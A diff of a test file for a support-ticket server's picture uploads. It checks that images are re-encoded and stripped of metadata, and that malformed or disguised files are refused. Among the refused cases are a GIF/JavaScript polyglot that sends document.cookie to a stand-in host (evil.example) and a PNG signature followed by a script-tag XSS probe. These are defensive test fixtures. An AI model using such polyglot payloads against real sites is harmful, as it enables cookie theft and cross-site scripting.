@@ -1,8 +1,11 @@
+import { randomBytes } from "node:crypto";
 import fs from "node:fs";
 import os from "node:os";
 import path from "node:path";
 import type { FastifyInstance } from "fastify";
+import sharp from "sharp";
 import { afterEach, describe, expect, it } from "vitest";
+import type { Settings } from "../src/settings.js";
 import { form, postApi, signedInCustomer, testServer } from "./helpers.js";
 import { type FilePart, multipart, pictures } from "./multipart.js";
 
@@ -13,9 +16,15 @@ afterEach(async () => {
   for (const folder of folders.splice(0)) fs.rmSync(folder, { recursive: true, force: true });
 });
 
-async function start(dataDir?: string) {
-  app = await testServer(dataDir ? { dataDir } : {});
+async function start(dataDir?: string, overrides: Partial<Settings> = {}) {
+  app = await testServer({ ...(dataDir ? { dataDir } : {}), ...overrides });
   return app;
+}
+
+function dataFolder(): string {
+  const folder = fs.mkdtempSync(path.join(os.tmpdir(), "norvessa-help-"));
+  folders.push(folder);
+  return folder;
 }
 
 function post(pathName: string, fields: Record<string, string>, authorization?: string) {
@@ -210,7 +219,7 @@ describe("ticket pictures", () => {
   it.each([
     { name: "a JPEG", bytes: pictures.jpeg, type: "image/jpeg", ext: "jpg" },
     { name: "a PNG sent under a .jpg name", bytes: pictures.png, type: "image/png", ext: "png" },
-    { name: "a GIF", bytes: pictures.gif, type: "image/gif", ext: "gif" },
+    { name: "a GIF, stored as WebP", bytes: pictures.gif, type: "image/webp", ext: "webp" },
     { name: "a WebP", bytes: pictures.webp, type: "image/webp", ext: "webp" },
   ])("takes $name with a new ticket and serves it by its random name", async ({ bytes, type, ext }) => {
     await start();
@@ -224,7 +233,16 @@ describe("ticket pictures", () => {
     expect(served.statusCode).toBe(200);
     expect(served.headers["content-type"]).toBe(type);
     expect(served.headers["x-content-type-options"]).toBe("nosniff");
-    expect(served.rawPayload.equals(bytes)).toBe(true);
+    const seen = await sharp(served.rawPayload).metadata();
+    expect([seen.format, seen.width, seen.height, seen.exif]).toEqual([
+      ext.replace("jpg", "jpeg"),
+      120,
+      80,
+      undefined,
+    ]);
+    expect(app.ctx.db.prepare("SELECT size FROM ticket_files").get()).toEqual({
+      size: served.rawPayload.length,
+    });
   });
 
   it("takes a picture with a reply and hands its name back in the reply record", async () => {
@@ -253,16 +271,17 @@ describe("ticket pictures", () => {
     await upload("v1/generate_ticket", fields, [picturePart(pictures.jpeg)], asha.authorization);
     const [first] = await conversation(await firstTicketId(asha.authorization), asha.authorization);
     const file = path.join(folder, "tickets", first!.USERFILE!);
-    expect(fs.readFileSync(file).equals(pictures.jpeg)).toBe(true);
     expect(app.ctx.db.prepare("SELECT bytes FROM ticket_files").get()).toEqual({ bytes: null });
     const served = await app.inject({ method: "GET", url: `/public/ticket_files/${first!.USERFILE}` });
-    expect(served.rawPayload.equals(pictures.jpeg)).toBe(true);
+    expect(served.rawPayload.equals(fs.readFileSync(file))).toBe(true);
+    expect(fs.readdirSync(path.join(folder, "tickets"))).toEqual([first!.USERFILE]);
   });
 
   it("accepts a picture of exactly 5 MB", async () => {
     await start();
     const asha = signedInCustomer(app);
-    const bytes = Buffer.alloc(5 * 1024 * 1024, 7);
+    // A JPEG padded after its end: decoders stop at the end, and so the padding is not stored.
+    const bytes = Buffer.alloc(5 * 1024 * 1024, 0);
     pictures.jpeg.copy(bytes);
     const { file_image: _, ...fields } = ticketForm();
     const res = await upload("v1/generate_ticket", fields, [picturePart(bytes)], asha.authorization);
@@ -324,6 +343,33 @@ describe("ticket pictures", () => {
       msg: "Please attach a JPEG, PNG, WebP or GIF picture!",
     },
     {
+      name: "the first bytes of a JPEG followed by noise",
+      files: () => [picturePart(Buffer.concat([pictures.jpeg.subarray(0, 4), randomBytes(400)]))],
+      msg: "Please attach a JPEG, PNG, WebP or GIF picture!",
+    },
+    {
+      name: "a JPEG cut short",
+      files: () => [picturePart(pictures.jpeg.subarray(0, 120))],
+      msg: "Please attach a JPEG, PNG, WebP or GIF picture!",
+    },
+    {
+      name: "a GIF header that is JavaScript",
+      files: () => [
+        picturePart(Buffer.from("GIF89a=1;fetch('//evil.example/'+document.cookie);//"), "a.gif"),
+      ],
+      msg: "Please attach a JPEG, PNG, WebP or GIF picture!",
+    },
+    {
+      name: "a PNG signature with markup instead of a picture",
+      files: () => [
+        picturePart(
+          Buffer.concat([pictures.png.subarray(0, 8), Buffer.from("<html><script>alert(1)</script>")]),
+          "x.png",
+        ),
+      ],
+      msg: "Please attach a JPEG, PNG, WebP or GIF picture!",
+    },
+    {
       name: "a picture one byte over 5 MB",
       files: () => {
         const bytes = Buffer.alloc(5 * 1024 * 1024 + 1, 7);
@@ -340,13 +386,15 @@ describe("ticket pictures", () => {
   ];
 
   it.each(refusedUploads)("refuses $name with a new ticket and stores nothing", async ({ files, msg }) => {
-    await start();
+    const folder = dataFolder();
+    await start(folder);
     const asha = signedInCustomer(app);
     const { file_image: _, ...fields } = ticketForm();
     const res = await upload("v1/generate_ticket", fields, files(), asha.authorization);
     expect(res.status).toBe(200);
     expect(res.body).toEqual({ ERROR: "error", MSG: msg });
     expect([rows("tickets"), rows("ticket_files")]).toEqual([[], []]);
+    expect(fs.readdirSync(path.join(folder, "tickets"))).toEqual([]);
   });
 
   it.each(refusedUploads)("refuses $name with a reply and stores nothing", async ({ files, msg }) => {
@@ -365,8 +413,7 @@ describe("ticket pictures", () => {
   });
 
   it("removes the stored file again when the ticket cannot be saved", async () => {
-    const folder = fs.mkdtempSync(path.join(os.tmpdir(), "norvessa-help-"));
-    folders.push(folder);
+    const folder = dataFolder();
     await start(folder);
     const asha = signedInCustomer(app);
     app.ctx.db.exec(
